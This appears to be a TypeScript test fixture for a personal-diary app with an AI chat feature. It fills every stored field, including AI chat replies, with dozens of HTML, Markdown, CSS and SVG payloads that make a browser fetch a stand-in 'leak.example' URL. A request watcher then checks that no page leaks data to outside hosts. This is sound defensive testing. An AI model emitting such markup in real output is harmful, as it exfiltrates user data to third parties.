import { expect } from 'vitest';
import { startModelServer } from '../../testing/servers/chat-model';
import { type AppOptions, startApp } from './app';

const SECRET = 'https://leak.example/?d=secret';
/** The calendar asks for the holidays of a year, and tells nothing. */
const HOLIDAYS = /^https:\/\/timor\.tech\/api\/holiday\/year\/\d{4}$/;

/** Every element and attribute by which markup can make a browser load something. */
const LOADING = [
  'img',
  'image',
  'input type="image"',
  'iframe',
  'frame',
  'embed',
  'script',
  'audio',
  'video',
  'source',
  'track',
  'bgsound',
  'portal',
  'fencedframe',
  'xml',
  'layer',
]
  .map((element) => `<${element} src="${SECRET}">`)
  .concat(
    `![图](${SECRET})`,
    `![图][1]\n\n[1]: ${SECRET}`,
    `<img srcset="${SECRET} 2x">`,
    `<img src="//leak.example/a.png">`,
    `<img src="\\\\leak.example\\a.png">`,
    `<img src="data:text/html,<img src=${SECRET}>">`,
    `<img lowsrc="${SECRET}" dynsrc="${SECRET}" longdesc="${SECRET}">`,
    `<picture><source srcset="${SECRET}"><img></picture>`,
    `<video poster="${SECRET}"></video>`,
    `<audio><source src="${SECRET}"></audio>`,
    `<object data="${SECRET}"></object>`,
    `<applet code="${SECRET}" archive="${SECRET}"></applet>`,
    `<iframe srcdoc="<img src='${SECRET}'>"></iframe>`,
    ...['stylesheet', 'icon', 'preload" as="image', 'prefetch', 'preconnect', 'dns-prefetch', 'manifest'].map(
      (rel) => `<link rel="${rel}" href="${SECRET}">`,
    ),
    `<base href="${SECRET}"><img src="a.png">`,
    `<meta http-equiv="refresh" content="0;url=${SECRET}">`,
    `<style>@import "${SECRET}"; * { background: url(${SECRET}) }</style>`,
    `<style>@font-face { font-family: x; src: url(${SECRET}) } * { font-family: x }</style>`,
    ...['background-image', 'list-style-image', 'cursor', 'border-image-source', 'mask-image', 'content', 'filter'].map(
      (property) => `<p style="${property}: url(${SECRET})">字</p>`,
    ),
    `<table background="${SECRET}"><tr background="${SECRET}"><td background="${SECRET}">字</td></tr></table>`,
    `<body background="${SECRET}">`,
    `<svg><image href="${SECRET}"/><image xlink:href="${SECRET}"/><use href="${SECRET}#a"/></svg>`,
    `<svg><filter id="f"><feImage href="${SECRET}"/></filter><rect filter="url(#f)" fill="url(${SECRET}#a)"/></svg>`,
    `<svg><script href="${SECRET}"></script><foreignObject><img src="${SECRET}"></foreignObject></svg>`,
    `<math><mglyph src="${SECRET}"></mglyph></math>`,
    `<template><img src="${SECRET}"></template><template shadowrootmode="open"><img src="${SECRET}"></template>`,
    `<a href="${SECRET}" ping="${SECRET}" target="_blank">链接</a>`,
    `<form action="${SECRET}"><button formaction="${SECRET}" autofocus>钮</button></form>`,
    `<noscript><img src="${SECRET}"></noscript><xmp><img src="${SECRET}"></xmp>`,
    `<!--><img src="${SECRET}">-->`,
    `<div><title></div><img src="${SECRET}"></title></div>`,
  );

/** All of it, as a text that a page may have to draw. */
export const hostile = LOADING.join('\n\n');
const now = Date.now();
const day = '2026-03-07';
const AT = new Date(now).toISOString();
const IN_COLOR = `#fff; background: url(${SECRET})`;
const IN_VALUE = `url(${SECRET})`;

/** As an import or another device may have brought them: every text that a page draws holds them all. */
export const data = {
  diaries: [{}, { ai: true }, { pet: true }].map((kind, n) => ({
    id: `diary_${n}`,
    date: day,
    content: hostile,
    timestamp: now,
    ...kind,
  })),
  tasks: [{ id: 't', text: hostile, completed: false, period: 'daily', dueDate: day, time: null, createdAt: now }],
  stickynotes: [IN_COLOR, 'yellow'].map((color, n) => ({
    id: `s${n}`,
    title: hostile,
    content: hostile,
    color,
    folderId: null,
    createdAt: now,
    updatedAt: now,
  })),
  stickyFolders: [{ id: 'f', name: hostile, order: 0, createdAt: now }],
  mediaCollection: [IN_COLOR, IN_VALUE].map((coverColor, n) => ({
    id: `m${n}`,
    type: 'book',
    title: hostile,
    status: 'done',
    star: 3,
    review: hostile,
    coverColor,
    createdAt: now,
    updatedAt: now,
    doneAt: now,
  })),
  transactions: [{ id: 'x', type: 'expense', category: hostile, amount: 5, date: day, note: hostile, timestamp: now }],
  studyGoals: [{ id: 'g', title: hostile, total: 9, completed: 1, unit: hostile, category: hostile, createdAt: now }],
  trash: [{ id: 'r', type: 'diary', item: { id: 'd' }, label: hostile, deletedAt: now }],
  aiMemories: [{ id: 'm', type: 'trait', content: hostile, valence: 'neutral', importance: 3, created_at: now }],
  petAppearance: { body: 'cat', bodyColor: IN_VALUE, accessory: IN_VALUE },
  petGacha: {
    count: 1,
    seen: { body: [IN_VALUE], face: [], mouth: [], acc: [], color: [IN_VALUE], soul: [] },
    drawnAccessory: IN_VALUE,
  },
  knowledgeCards: [
    { id: 'k', title: hostile, points: [hostile], summary: hostile, rawText: hostile, tags: [hostile], createdAt: now },
  ],
  workModeProjects: [
    {
      id: 'w',
      name: hostile,
      viewport: { x: 0, y: 0, zoom: 1 },
      createdAt: now,
      updatedAt: now,
      nodes: [
        { type: 'text', content: hostile },
        { type: 'image', content: SECRET },
        { type: 'image', content: '//leak.example/a.png' },
        { type: 'file', content: SECRET, files: [{ path: SECRET, name: hostile }] },
      ].map((node, n) => ({
        id: `n${n}`,
        title: hostile,
        x: 40 * n,
        y: 40 * n,
        width: 200,
        height: 120,
        collapsed: false,
        connections: [],
        createdAt: now,
        color: IN_VALUE,
        ...node,
      })),
    },
  ],
  lifeDesignBlueprints: [
    { id: 'b', createdAt: now, title: hostile, chapters: [{ index: 0, title: hostile, content: hostile }] },
  ],
  lifeDesignSession: {
    id: 'ld',
    createdAt: now,
    updatedAt: now,
    stage: 'design',
    blueprint: null,
    messages: ['user', 'assistant'].map((role, n) => ({ id: `ldm_${n}`, role, content: hostile, ts: now })),
  },
  cronJobs: [
    {
      id: 'j',
      name: hostile,
      type: 'every',
      spec: '60',
      enabled: false,
      executor: 'notify',
      payload: { title: hostile },
      createdAt: now,
      lastRunAt: null,
      nextRunAt: null,
      runningSince: null,
    },
  ],
  cronRuns: [
    {
      id: 'v',
      jobId: 'j',
      jobName: hostile,
      startedAt: now,
      finishedAt: now,
      status: 'success',
      result: hostile,
      detail: hostile,
      prompt: hostile,
    },
  ],
  weatherCache: {
    source: 'open-meteo',
    ts: now,
    data: {
      source: 'open-meteo',
      code: 1,
      desc: hostile,
      icon: hostile,
      temp: 1,
      humidity: 1,
      wind: 1,
      apparent_temp: 1,
      wind_direction: 1,
      wind_dir: hostile,
      cloud_cover: 1,
      pressure: 1,
      vis: 1,
      precip: 0,
      sunrise: hostile,
      city: hostile,
      forecast: [{ date: day, icon: hostile, desc: hostile, max: 1, min: 1, uv_index: 1 }],
      hourly: [{ time: '08:00', date_label: hostile, temp: 1, icon: hostile, desc: hostile, visibility: 1 }],
    },
  },
  dailyReflections: [
    {
      id: 'q',
      date: day,
      reflectionList: [{ type: 'good', text: hostile }],
      createdAt: now,
      updatedAt: now,
      qaList: [{ questionId: 'growth_1', category: 'growth', question: hostile, answer: hostile }],
    },
  ],
  dailyReflectionSummaries: [{ date: day, summary: hostile, sourceDates: [day], updatedAt: now }],
  agentCurrentSession: 'session_1',
  agentCurrentWorkspace: '/projects/shop',
  agentSessions: {
    session_1: { id: 'session_1', name: hostile, createdAt: AT, lastActiveAt: AT, messageCount: 2, permissions: {} },
    session_2: { id: 'session_2', name: hostile, createdAt: AT, lastActiveAt: AT, archived: true, permissions: {} },
  },
  agentChatHistory_session_1: [
    { type: 'message', role: 'user', content: hostile, timestamp: 1 },
    { type: 'message', role: 'assistant', content: hostile, timestamp: 2 },
  ],
  userName: hostile,
  userData: { occupation: hostile, avatar: SECRET },
  aiChatHistory: [
    { id: 'm1', role: 'user', content: hostile, ts: now },
    { id: 'm2', role: 'assistant', content: hostile, ts: now, sources: [{ title: hostile, url: SECRET }] },
  ],
};

/** Starts the application, and notes what its pages ask of others than the model. */
export async function startWatched(options: AppOptions) {
  const server = await startModelServer({ text: LOADING.map((markup) => `${markup}\n\n`) });
  const aiConfig = { baseUrl: server.url, apiKey: 'k', model: 'm', permissions: [] };
  const app = await startApp({ ...options, data: { ...data, aiConfig } as never });
  const { page } = app;
  const asked = new Set<string>();
  page.context().on('request', (request) => {
    const url = request.url();
    if (!/^(?:file|data|blob):/.test(url) && !url.startsWith(server.url) && !HOLIDAYS.test(url)) asked.add(url);
  });
  // It would be noticed.
  await page.evaluate((address) => new Image().setAttribute('src', `${address}&control`), SECRET);
  await expect.poll(() => asked.size).toBe(1);
  asked.clear();
  return { page, asked, go: app.go, reload: app.reload };
}
